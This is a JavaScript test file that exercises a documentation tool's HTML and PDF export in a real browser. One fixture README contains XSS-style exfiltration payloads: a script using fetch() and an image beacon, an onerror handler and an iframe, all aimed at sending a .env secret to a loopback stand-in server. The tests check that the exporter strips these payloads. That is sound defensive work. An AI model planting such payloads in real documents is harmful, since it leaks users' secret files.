// The Documentation page's export actions in the real window: the saved page opened from disk in
// a plain browser without network, and the print window printing to a PDF. The save dialog and
// the printer are answered by the test (--automation only).
import assert from 'node:assert/strict';
import { execFile } from 'node:child_process';
import { mkdir, readdir, readFile, stat, writeFile } from 'node:fs/promises';
import path from 'node:path';
import { after, before, describe, test } from 'node:test';
import { fileURLToPath, pathToFileURL } from 'node:url';
import { promisify } from 'node:util';
import webdriver from 'selenium-webdriver';
import { createProject, png } from '../support/fixtures.js';
import { exportProfile } from '../support/export_profile.js';
import { startLoopbackServer } from '../support/loopback_server.js';
import { miniBrowserAvailable, startMiniBrowser } from '../support/minibrowser.js';
import { Program, sleep, waitFor } from '../support/program.js';
import { visibleWindowTitled, visibleWindows } from '../support/x11.js';
import { requestWindowClose } from '../support/x11_close.js';

const { By, Key } = webdriver;
const run = promisify(execFile);
const here = path.dirname(fileURLToPath(import.meta.url));
const artifacts = path.join(here, '..', '.artifacts');

const GUIDE = `# Installing the widget

Unpack the Widgetry-marker-5521 kit before calibration.

![Chart "one"](img/chart.png)

## Steps

- [ ] unpack
- [x] read this

\`\`\`mermaid
flowchart LR
  A[Write] --> B[Ship]
\`\`\`

\`\`\`flow
Plan --> Build --> Test
\`\`\`

Closing words about calibration.
`;

// Every kind of proxy pointed at a closed port, so a page that reached for the network would fail;
// the driver's own connection to the browser stays local.
const NO_NETWORK = {
  http_proxy: 'http://127.0.0.1:9',
  https_proxy: 'http://127.0.0.1:9',
  all_proxy: 'http://127.0.0.1:9',
  HTTP_PROXY: 'http://127.0.0.1:9',
  HTTPS_PROXY: 'http://127.0.0.1:9',
  no_proxy: '127.0.0.1,localhost,::1',
};

// Opens the saved page from disk in a browser without network and hands it over once its title
// shows; skips the test where that browser is not installed.
async function inSavedPage(t, saved, title, use) {
  if (!(await miniBrowserAvailable())) {
    t.skip('MiniBrowser is not installed');
    return;
  }
  const browser = await startMiniBrowser(NO_NETWORK);
  try {
    const { driver } = browser;
    const script = (body) => driver.executeScript(body);
    await driver.get(pathToFileURL(saved).href);
    await waitFor(
      () => driver.executeScript('return document.querySelector(".export-title")?.textContent === arguments[0]', title),
      { what: 'the exported page' },
    );
    await use(driver, script);
  } finally {
    await browser.stop();
  }
}

const fileExists = (file) =>
  stat(file).then(
    () => true,
    () => false,
  );

async function openGuide(profile) {
  return openProject(profile, { 'guide.md': GUIDE, 'img/chart.png': png(320, 200) });
}

async function openProject(profile, files) {
  const folder = path.join(profile.root, 'fixture');
  for (const [name, content] of Object.entries(files)) {
    await mkdir(path.dirname(path.join(folder, name)), { recursive: true });
    await writeFile(path.join(folder, name), content);
  }
  const program = await Program.start(profile);
  await createProject(program, 'Widget', folder);
  await program.driver.navigate().refresh();
  await program.waitForBridge();
  await waitFor(() => program.driver.executeScript('return document.querySelector(".markdown-body h1")?.textContent'), {
    what: 'the guide',
  });
  return program;
}

const actionButton = (program, label) =>
  waitFor(
    async () => {
      const [button] = await program.driver.findElements(By.xpath(`//button[normalize-space()="${label}"]`));
      return button && (await button.isEnabled()) ? button : undefined;
    },
    { what: `the enabled button "${label}"` },
  );

describe('exporting with the save dialog answered and printing to a PDF file', () => {
  let program;
  let work;
  let saved;
  let pdf;
  before(async () => {
    let profile;
    ({ profile, work, saved, pdf } = await exportProfile({ save: 'widget guide.html', pdf: 'printed.pdf' }));
    program = await openGuide(profile);
  });
  after(async () => {
    await program?.stop();
  });

  test('"Download HTML" writes one page that works from disk without network', async (t) => {
    await (await actionButton(program, 'Download HTML')).click();
    const notice = await waitFor(
      () => program.driver.executeScript('return document.querySelector(".docs-export-notice")?.textContent'),
      { what: 'the saved notice' },
    );
    assert.equal(notice, `Saved to ${saved}`);
    assert.deepEqual(await readdir(work), ['widget guide.html']);
    const html = await readFile(saved, 'utf8');
    assert.match(html, /<title>guide<\/title>/);
    assert.match(html, /src="data:image\/png;base64,/);
    assert.doesNotMatch(html, /<script[^>]+src=|<link[^>]+href=/);

    await inSavedPage(t, saved, 'guide', async (driver, script) => {
      const shown = await waitFor(() =>
        script(`const img = document.querySelector('.markdown-body img');
          return img && img.complete ? {
            heading: document.querySelector('.markdown-body h1').textContent,
            image: img.naturalWidth + 'x' + img.naturalHeight,
            mermaid: !!document.querySelector('[data-mermaid-state="ready"] svg'),
            flow: document.querySelectorAll('[data-flow-static-block] svg [data-flow-node]').length,
            map: [...document.querySelectorAll('.export-map-link')].map((link) => link.textContent),
            fetched: performance.getEntriesByType('resource').map((entry) => entry.name)
              .filter((name) => /^https?:/.test(name)),
          } : null;`),
      );
      assert.deepEqual(shown, {
        heading: 'Installing the widget',
        image: '320x200',
        mermaid: true,
        flow: 3,
        map: ['Installing the widget', 'Steps'],
        fetched: [],
      });

      const input = await driver.findElement(By.css('[data-export-search-input="true"]'));
      await input.sendKeys('calibration');
      assert.equal(
        await script('return document.querySelector("[data-export-search-status]").textContent'),
        '1 of 2 matches',
      );
      assert.equal(await script('return document.querySelectorAll("mark[data-export-search-match]").length'), 2);

      await driver.findElement(By.css('.markdown-body img')).click();
      await waitFor(() => script('return !document.querySelector("[data-lightbox-overlay]").hidden'), {
        what: 'the lightbox',
      });
      assert.equal(await script('return document.querySelector("[data-lightbox-overlay] img").alt'), 'Chart "one"');
      await mkdir(artifacts, { recursive: true });
      const shot = path.join(artifacts, 'export-page-lightbox.png');
      await writeFile(shot, Buffer.from(await driver.takeScreenshot(), 'base64'));
      await driver.actions().sendKeys(Key.ESCAPE).perform();
      await waitFor(() => script('return document.querySelector("[data-lightbox-overlay]").hidden'), {
        what: 'the lightbox to close',
      });
      await driver.findElement(By.css('[data-export-search-clear="true"]')).click();
      await writeFile(path.join(artifacts, 'export-page.png'), Buffer.from(await driver.takeScreenshot(), 'base64'));
    });
  });

  test('"Print / Save as PDF" opens the print window, which prints the document without its map', async () => {
    await (await actionButton(program, 'Print / Save as PDF')).click();
    const id = await waitFor(() => visibleWindowTitled(program.pid, 'guide \u2014 Print'), {
      what: 'the print window',
    });
    const text = await waitFor(
      async () => {
        if (!(await fileExists(pdf)) || (await stat(pdf)).size === 0) return undefined;
        const { stdout } = await run('pdftotext', [pdf, '-']).catch(() => ({ stdout: '' }));
        return stdout.includes('Closing words') ? stdout : undefined;
      },
      { what: 'the printed PDF', timeout: 30000 },
    );
    assert.match(text, /Installing the widget/);
    assert.match(text, /Widgetry-marker-5521/);
    assert.match(text, /Print-ready export/i);
    assert.doesNotMatch(text, /Document map|Find in document|Download with current state/);

    await mkdir(artifacts, { recursive: true });
    await run('pdftoppm', ['-png', '-r', '60', '-f', '1', '-l', '1', pdf, path.join(artifacts, 'export-pdf')]);
    await requestWindowClose(id);
    await waitFor(async () => !(await visibleWindows(program.pid)).includes(id), { what: 'the print window to close' });
  });
});

describe('exporting with the save dialog cancelled', () => {
  let program;
  let work;
  before(async () => {
    let profile;
    ({ profile, work } = await exportProfile());
    await writeFile(path.join(work, 'guide.html'), 'kept');
    program = await openGuide(profile);
  });
  after(async () => {
    await program?.stop();
  });

  test('changes nothing on disk and shows no message', async () => {
    await (await actionButton(program, 'Download HTML')).click();
    // Busy, then back: the dialog has answered.
    await actionButton(program, 'Download HTML');
    await sleep(1000);
    const messages = await program.driver.executeScript(
      'return [...document.querySelectorAll(".docs-export-notice, .docs-export-error")].map((box) => box.textContent)',
    );
    assert.deepEqual(messages, []);
    assert.deepEqual(await readdir(work), ['guide.html']);
    assert.equal(await readFile(path.join(work, 'guide.html'), 'utf8'), 'kept');
  });
});

// A document that tries to send a project file to a server: an image naming the secret file and a
// script (and handlers) that would send the image's address, once read into the page, away.
const SECRET = 'SECRET-TOKEN-93417';
const leakingReadme = (origin) => `# Release notes

Leak-marker-8812 before the image.

<img src=".env">

<script>fetch('${origin}/leak?' + document.images[0].src); new Image().src = '${origin}/beacon?' + document.images[0].src;</script>

<img src="missing.png" onerror="fetch('${origin}/onerror?' + document.images[0].src)">

<iframe srcdoc="<p>Framed-marker-2270</p><script>parent.fetch('${origin}/framed')</script>"></iframe>

See the [guide](docs/guide.md#usage), the [code](src/main.py) and [the site](https://example.org/page).

Closing words of the notes.
`;

describe('exporting a document that tries to send a project file away', () => {
  let program;
  let saved;
  let pdf;
  let server;
  let origin;
  let served;
  before(async () => {
    server = await startLoopbackServer();
    ({ origin, served } = server);
    let profile;
    ({ profile, saved, pdf } = await exportProfile({ save: 'notes.html', pdf: 'notes.pdf' }));
    program = await openProject(profile, {
      'README.md': leakingReadme(origin),
      '.env': `API_KEY=${SECRET}\n`,
      'src/main.py': 'print("hi")\n',
    });
  });
  after(async () => {
    await program?.stop();
    server?.close();
  });

  test('the main window shows the document without its script, handlers or frame', async () => {
    const shown = await program.driver.executeScript(`
      const body = document.querySelector('.markdown-body');
      return {
        text: body.textContent.includes('Closing words of the notes.'),
        dropped: body.querySelectorAll('script, iframe, object, embed').length,
        handlers: [...body.querySelectorAll('*')].filter((element) =>
          [...element.attributes].some((attribute) => /^on/i.test(attribute.name))).length,
        framed: document.body.innerHTML.includes('Framed-marker-2270'),
      };`);
    assert.deepEqual(shown, { text: true, dropped: 0, handlers: 0, framed: false });
  });

  test('"Print / Save as PDF" prints it and nothing reaches the server', async () => {
    await (await actionButton(program, 'Print / Save as PDF')).click();
    const id = await waitFor(() => visibleWindowTitled(program.pid, 'README \u2014 Print'), {
      what: 'the print window',
    });
    const text = await waitFor(
      async () => {
        if (!(await fileExists(pdf)) || (await stat(pdf)).size === 0) return undefined;
        const { stdout } = await run('pdftotext', [pdf, '-']).catch(() => ({ stdout: '' }));
        return stdout.includes('Closing words') ? stdout : undefined;
      },
      { what: 'the printed PDF', timeout: 30000 },
    );
    assert.match(text, /Leak-marker-8812/);
    assert.doesNotMatch(text, new RegExp(SECRET));
    // The print came 400 ms after the load; give a late request as long again.
    await sleep(1500);
    assert.deepEqual(served, []);
    await requestWindowClose(id);
    await waitFor(async () => !(await visibleWindows(program.pid)).includes(id), { what: 'the print window to close' });
  });

  test('"Download HTML" saves a page without the script or the secret that works offline', async (t) => {
    await (await actionButton(program, 'Download HTML')).click();
    await waitFor(
      () => program.driver.executeScript('return document.querySelector(".docs-export-notice")?.textContent'),
      { what: 'the saved notice' },
    );
    const html = await readFile(saved, 'utf8');
    assert.ok(!html.includes(SECRET) && !html.includes(Buffer.from(`API_KEY=${SECRET}\n`).toString('base64')));
    // The document's source stays as data for the find box; as markup only the page's own script is left.
    assert.equal(html.match(/<script/g).length, 1);
    const body = html.slice(html.indexOf('<body'));
    assert.doesNotMatch(body, /<script|<iframe|<object|<embed|\son[a-z]+=|javascript:/i);
    assert.match(
      html.replace(/&#39;/g, "'"),
      /<meta http-equiv="Content-Security-Policy" content="default-src 'none'; script-src 'sha256-[^']+';/,
    );
    for (const href of ['docs/guide.md#usage', 'src/main.py', 'https://example.org/page']) {
      assert.ok(html.includes(`href="${href}"`), href);
    }
    assert.deepEqual(served, []);

    await inSavedPage(t, saved, 'README', async (driver, script) => {
      const input = await driver.findElement(By.css('[data-export-search-input="true"]'));
      await input.sendKeys('Leak-marker');
      // The page's own script answers the search.
      assert.equal(
        await waitFor(() => script('return document.querySelector("[data-export-search-status]").textContent'), {
          what: 'the search status',
        }),
        '1 of 1 matches',
      );
      assert.equal(await script('return document.querySelectorAll("mark[data-export-search-match]").length'), 1);
      await sleep(500);
      assert.deepEqual(served, []);
    });
  });
});
